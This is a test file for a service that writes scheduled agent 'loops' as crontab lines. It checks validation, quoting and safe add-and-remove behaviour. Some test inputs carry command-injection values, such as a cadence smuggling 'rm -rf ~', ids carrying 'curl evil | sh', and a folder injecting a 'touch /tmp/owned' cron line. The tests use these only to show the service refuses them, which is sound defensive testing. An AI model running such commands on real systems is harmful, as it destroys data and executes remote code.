import { spawn } from "node:child_process";
import { existsSync, readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { makeFakeCrontab } from "../../test/fake-crontab";
import { freshDir } from "../../test/helpers";
import { makeSkillHandlers } from "../../apps/shell/main/work/skill-handlers";
import { canResolve, isGraphOnly, resolveImpl } from "../skills/impl-resolver";
import type { CrontabRunner } from "./crontab";
import {
  createAndArmLoop,
  cronLine,
  listLoops,
  loopsStorePath,
  pauseAndDisarmLoop,
  resumeAndArmLoop,
  scheduleFor,
  stopAndDisarmLoop,
  withLoopLine,
  withoutLoopLine,
} from "./loops";

const ROOT = join(__dirname, "..", "..");

// A stand-in `crontab` on a temporary PATH: a Node script keeping its table in a file.
function fakeCrontab(options: { broken?: boolean } = {}) {
  const cron = makeFakeCrontab(options);
  vi.stubEnv("PATH", `${cron.bin}:${process.env.PATH}`);
  return cron;
}

const storeBytes = () => (existsSync(loopsStorePath()) ? readFileSync(loopsStorePath()) : null);

let graphPath: string;
beforeEach(() => {
  // Each case its own home store, so one case's loops never meet another's.
  const store = freshDir("store-");
  vi.stubEnv("ZIVIDER_STORE", store);
  graphPath = join(store, "graph.json");
});
afterEach(() => {
  vi.unstubAllEnvs();
});

describe("the cadence and the crontab line", () => {
  it.each([
    ["nightly", "0 3 * * *"],
    ["hourly", "0 * * * *"],
    ["continuous", "*/30 * * * *"],
    ["15 4 * * 1-5", "15 4 * * 1-5"],
    ["*/5 1,2 * * *", "*/5 1,2 * * *"],
    ["0 3 * * *\n* * * * * rm -rf ~", null],
    ["0 3 * *\n*", null],
    ["0 3 * * * extra", null],
    ["0 3 * * ; ls", null],
    ["0\t3 * * *", null],
    ["weekly", null],
    ["", null],
  ])("%j arms %j", (cadence, schedule) => {
    expect(scheduleFor(cadence)).toBe(schedule);
  });

  const run = { folder: "/p", node: "/usr/bin/node", entry: "/z/bin/zodi-launch.mjs", env: {} };
  const line = (id: string, schedule: string) => cronLine(id, schedule, run);

  it("adds and removes only the loop's own line", () => {
    const others = "MAILTO=me\n5 * * * * backup.sh\n";
    const armed = withLoopLine(others, "loop-1", line("loop-1", "0 3 * * *"));
    expect(armed).toBe(`${others}${line("loop-1", "0 3 * * *")}\n`);
    expect(withLoopLine(armed, "loop-1", line("loop-1", "0 * * * *")).split("\n").filter((l) => l.includes("loop-1"))).toEqual([line("loop-1", "0 * * * *")]);
    // A loop whose id starts another's keeps its neighbour's line.
    const two = withLoopLine(armed, "loop-10", line("loop-10", "0 * * * *"));
    expect(withoutLoopLine(two, "loop-1")).toBe(`${others}${line("loop-10", "0 * * * *")}\n`);
    // Arming again drops the loop's older line and any blank lines.
    expect(withLoopLine(`${armed}\n\n`, "loop-1", line("loop-1", "0 3 * * *"))).toBe(armed);
  });

  it("carries PATH and the store variables only, each quoted", () => {
    const l = cronLine("loop-1", "0 3 * * *", { ...run, env: { PATH: "/bin", ZIVIDER_STORE: "/s t", ZODI_TOKEN: "secret", HOME: "/h" } });
    expect(l).toBe("0 3 * * * cd '/p' && PATH='/bin' ZIVIDER_STORE='/s t' '/usr/bin/node' '/z/bin/zodi-launch.mjs' loop tick loop-1 # zodi-loop:loop-1");
  });

  it.each([
    ["an id that would end the command", "x; curl evil | sh", "0 3 * * *", "loop id is not cron-safe"],
    ["a schedule that carries a command", "loop-1", "0 3 * * * curl evil | sh;", "cadence must be continuous, nightly, hourly, or a five-part cron schedule"],
  ])("refuses %s, whoever builds the line", (_what, id, schedule, reason) => {
    expect(() => cronLine(id, schedule, run)).toThrow(reason);
  });
});

describe("the loop operations", () => {
  const ctx = { projectRef: "/work/project", createdBy: "actor:me" };

  it.each<[string, Record<string, unknown>, Record<string, unknown>, string]>([
    ["an empty goal", { goal: "  ", cadence: "nightly" }, ctx, "tell Zodi what this loop should accomplish"],
    ["no project", { goal: "g", cadence: "nightly" }, { createdBy: "me" }, "choose a project for this loop"],
    ["no creator", { goal: "g", cadence: "nightly" }, { projectRef: "/p" }, "missing creator"],
    ["a bad cadence", { goal: "g", cadence: "weekly" }, ctx, "cadence must be continuous, nightly, hourly, or a five-part cron schedule"],
    ["a negative cap", { goal: "g", cadence: "nightly", budgetCapUsd: -1 }, ctx, "budget cap must be zero or more"],
    ["a non-numeric cap", { goal: "g", cadence: "nightly", budgetCapUsd: "lots" }, ctx, "budget cap must be zero or more"],
    ["an id that is not cron-safe", { goal: "g", cadence: "nightly", id: "a b" }, ctx, "loop id is not cron-safe"],
  ])("refuses %s and writes nothing", async (_what, input, context, reason) => {
    const cron = fakeCrontab();
    expect(await createAndArmLoop(input, context)).toEqual({ ok: false, error: reason });
    expect(storeBytes()).toBeNull();
    expect(cron.read()).toBe("");
  });

  it("creates, pauses, resumes and stops a loop, its line following it", async () => {
    const cron = fakeCrontab();
    writeFileSync(cron.table, "5 * * * * keep-me\n");
    const ready = {};
    const created = await createAndArmLoop({ goal: "tidy docs", cadence: "hourly", budgetCapUsd: 5 }, ctx, { now: () => "2025-03-01T12:34:56.789Z", ...ready });
    expect(created).toMatchObject({ ok: true, loop: { id: "loop-20250301123456", status: "running", budgetCapUsd: 5, project: "/work/project" } });
    expect(cron.lines()).toEqual(["5 * * * * keep-me", expect.stringMatching(/^0 \* \* \* \* cd '\/work\/project' && .* loop tick loop-20250301123456 # zodi-loop:loop-20250301123456$/)]);
    expect(await pauseAndDisarmLoop("loop-20250301123456")).toMatchObject({ ok: true, loop: { status: "paused" } });
    expect(cron.lines()).toEqual(["5 * * * * keep-me"]);
    expect(await resumeAndArmLoop("loop-20250301123456", ready)).toMatchObject({ ok: true, loop: { status: "running" } });
    expect(cron.lines()).toHaveLength(2);
    expect(await stopAndDisarmLoop("loop-20250301123456")).toMatchObject({ ok: true, loop: { status: "stopped" } });
    expect(cron.lines()).toEqual(["5 * * * * keep-me"]);
    expect(await resumeAndArmLoop("loop-20250301123456")).toMatchObject({ ok: false, error: 'loop "loop-20250301123456" is stopped and cannot be resumed' });
    expect(listLoops().map((l) => [l.id, l.status])).toEqual([["loop-20250301123456", "stopped"]]);
  });

  it.each([
    ["a line break", "/work/pro\n* * * * * touch /tmp/owned #"],
    ["a carriage return", "/work/pro\rject"],
    ["a NUL character", "/work/pro\0ject"],
    ["a % sign, which cron reads as a line break", "/work/100%"],
  ])("refuses a project folder holding %s: nothing kept, the crontab unchanged", async (holds, folder) => {
    const cron = fakeCrontab();
    const table = "MAILTO=me\n0 1 * * * date +\\%F\n";
    writeFileSync(cron.table, table);
    expect(await createAndArmLoop({ goal: "g", cadence: "nightly" }, { projectRef: folder, createdBy: "me" })).toEqual({
      ok: false,
      error: `the loop's project folder holds ${holds}, so it cannot be written on one crontab line; nothing was scheduled`,
    });
    expect(storeBytes()).toBeNull();
    expect(cron.read()).toBe(table);
  });

  it("refuses to resume or re-arm a kept loop whose folder cannot stay on one line, and changes nothing", async () => {
    const cron = fakeCrontab();
    writeFileSync(cron.table, "5 * * * * keep-me\n");
    await createAndArmLoop({ goal: "g", cadence: "nightly", id: "odd" }, ctx);
    await pauseAndDisarmLoop("odd");
    // A record kept by an earlier version, before such folders were refused.
    const stored = JSON.parse(readFileSync(loopsStorePath(), "utf8"));
    stored.loops[0].projectRef = "/work/a\nb";
    writeFileSync(loopsStorePath(), JSON.stringify(stored));
    const before = storeBytes();
    expect(await resumeAndArmLoop("odd")).toMatchObject({ ok: false, error: expect.stringContaining("the loop's project folder holds a line break"), loop: { status: "paused" } });
    // The kill switch's re-arm refuses it the same way.
    const { reArmLoop } = await import("./error-budget");
    expect(await reArmLoop("odd", "fixed the folder")).toEqual({ ok: false, error: expect.stringContaining("the loop's project folder holds a line break") });
    expect(storeBytes()).toEqual(before);
    expect(cron.read()).toBe("5 * * * * keep-me\n");
  });

  it("leaves the crontab byte for byte as it was after arming and pausing", async () => {
    const cron = fakeCrontab();
    const table = "MAILTO=me\n# mine\n0 1 * * * date +\\%F >> /tmp/log\n5 * * * * other # zodi-loop:loop-x1\n";
    writeFileSync(cron.table, table);
    const made = await createAndArmLoop({ goal: "g", cadence: "15 4 * * 1-5", id: "loop-x" }, { projectRef: "/work/it's $HOME `id`", createdBy: "me" });
    expect(made).toMatchObject({ ok: true });
    expect(cron.read().split("\n").filter((l) => l.includes("zodi-loop:loop-x"))).toHaveLength(2);
    expect(await pauseAndDisarmLoop("loop-x")).toMatchObject({ ok: true });
    expect(cron.read()).toBe(table);
  });

  it("refuses a resume without an id, of an unknown loop, of a loop at its cap, and a given id already taken", async () => {
    const cron = fakeCrontab();
    expect(await resumeAndArmLoop("")).toEqual({ ok: false, error: "missing loop id" });
    expect(await resumeAndArmLoop("loop-x")).toEqual({ ok: false, error: 'unknown loop "loop-x"' });
    const capped = await createAndArmLoop({ goal: "g", cadence: "nightly", budgetCapUsd: 0, id: "capped" }, ctx);
    expect(capped).toMatchObject({ ok: true, loop: { status: "paused", cycle: "budget reached" } });
    expect(cron.read()).toBe("");
    expect(await resumeAndArmLoop("capped")).toMatchObject({ ok: false, error: 'loop "capped" has reached its budget cap' });
    expect(await createAndArmLoop({ goal: "again", cadence: "nightly", id: "capped" }, ctx)).toMatchObject({ ok: false });
    expect(listLoops()).toHaveLength(1);
  });

  it.each<[string, CrontabRunner | "broken-path" | "no-path"]>([
    ["a crontab that fails", "broken-path"],
    ["no crontab on PATH", "no-path"],
    ["a runner killed by a signal", async () => ({ code: null, signal: "SIGTERM", stdout: "", stderr: "" })],
  ])("leaves the loop paused with %s", async (_what, how) => {
    if (how === "broken-path") fakeCrontab({ broken: true });
    if (how === "no-path") vi.stubEnv("PATH", freshDir("empty-bin-"));
    const crontab = typeof how === "function" ? how : undefined;
    const answer = await createAndArmLoop({ goal: "g", cadence: "nightly" }, ctx, { crontab });
    expect(answer.ok).toBe(false);
    expect(answer).toMatchObject({ loop: { status: "paused" } });
    expect((answer as { error: string }).error).toMatch(/crontab/);
    expect(listLoops().map((l) => l.status)).toEqual(["paused"]);
  });

  it("never replaces a store that does not parse", async () => {
    fakeCrontab();
    const path = loopsStorePath();
    await createAndArmLoop({ goal: "first", cadence: "nightly", id: "one" }, ctx);
    writeFileSync(path, "{ torn");
    const answer = await createAndArmLoop({ goal: "g", cadence: "nightly" }, ctx);
    expect(answer).toEqual({ ok: false, error: "the loops store could not be read — nothing was changed" });
    expect(readFileSync(path, "utf8")).toBe("{ torn");
    expect(listLoops()).toEqual([]);
  });
});

describe("the loops skills through the window's invokeSkill", () => {
  const invoke = (args: Record<string, unknown>) =>
    makeSkillHandlers({ graphPath }).invokeSkill({ actionRef: "loop.create", args, confirmed: true }) as Promise<Record<string, any>>;

  it("refuses an empty goal with the service's reason and leaves loops.json as it was", async () => {
    const cron = fakeCrontab();
    expect(storeBytes()).toBeNull();
    const empty = await invoke({ goal: "", cadence: "nightly" });
    expect(empty).toMatchObject({ ok: false, result: { ok: false, error: { code: "VURER_E_INPUT_INVALID", message: "tell Zodi what this loop should accomplish" } } });
    expect(storeBytes()).toBeNull();
    await invoke({ goal: "first", cadence: "hourly" });
    const before = storeBytes();
    await invoke({ goal: "", cadence: "hourly" });
    expect(storeBytes()).toEqual(before);
    expect(cron.lines()).toHaveLength(1);
  });

  it("arms the loop's one line beside the lines already there", async () => {
    const cron = fakeCrontab();
    writeFileSync(cron.table, "5 * * * * keep-me\n");
    const answer = await invoke({ goal: "tidy docs", cadence: "nightly" });
    expect(answer).toMatchObject({ ok: true });
    expect(listLoops().map((l) => [l.goal, l.status])).toEqual([["tidy docs", "running"]]);
    expect(cron.lines()).toEqual(["5 * * * * keep-me", expect.stringMatching(/^0 3 \* \* \* cd .* # zodi-loop:loop-\d{14}$/)]);
  });

  it("arms nothing for a cadence with a newline", async () => {
    const cron = fakeCrontab();
    const answer = await invoke({ goal: "tidy docs", cadence: "0 3 * * *\n* * * * * touch /tmp/owned" });
    expect(answer).toMatchObject({ ok: false, result: { error: { message: "cadence must be continuous, nightly, hourly, or a five-part cron schedule" } } });
    expect(cron.read()).toBe("");
    expect(storeBytes()).toBeNull();
  });

  it("lands two concurrent creates in loops.json", async () => {
    const cron = fakeCrontab();
    await Promise.all([invoke({ goal: "one", cadence: "hourly" }), invoke({ goal: "two", cadence: "nightly" })]);
    expect(listLoops().map((l) => l.goal).sort()).toEqual(["one", "two"]);
    expect(new Set(listLoops().map((l) => l.id)).size).toBe(2);
    expect(cron.lines()).toHaveLength(2);
  });
});

describe("the loops binding", () => {
  it.each(["create", "pause", "resume", "stop"])("binds %s outside the graph", (method) => {
    expect(canResolve({ class: "loops", method })).toBe(true);
    expect(isGraphOnly({ class: "loops", method })).toBe(false);
  });

  it("answers an unknown loop action with its method and binds nothing", () => {
    expect(resolveImpl({ class: "loops", method: "delete" })).toMatchObject({ code: "VURER_E_ACTION_NOT_FOUND", message: "unknown loop action delete" });
  });
});

describe("two processes", () => {
  it("both land their loops", async () => {
    const cron = fakeCrontab();
    const code = (goal: string) =>
      `import { createAndArmLoop } from "./services/loops/loops.ts";
       const r = await createAndArmLoop({ goal: ${JSON.stringify(goal)}, cadence: "hourly" }, { projectRef: "/p", createdBy: "me" });
       process.stdout.write(JSON.stringify(r));`;
    const run = (goal: string) =>
      new Promise<string>((done, fail) => {
        const child = spawn(process.execPath, ["--import", "tsx", "--input-type=module", "-e", code(goal)], { cwd: ROOT, env: process.env, timeout: 30_000 });
        let out = "";
        child.stdout.on("data", (c) => (out += c));
        child.on("error", fail);
        child.on("close", (status) => (status === 0 ? done(out) : fail(new Error(`exit ${status}`))));
      });
    const answers = (await Promise.all([run("left"), run("right")])).map((t) => JSON.parse(t));
    expect(answers.map((a) => a.ok)).toEqual([true, true]);
    expect(listLoops().map((l) => l.goal).sort()).toEqual(["left", "right"]);
    expect(cron.lines()).toHaveLength(2);
  }, 60_000);
});
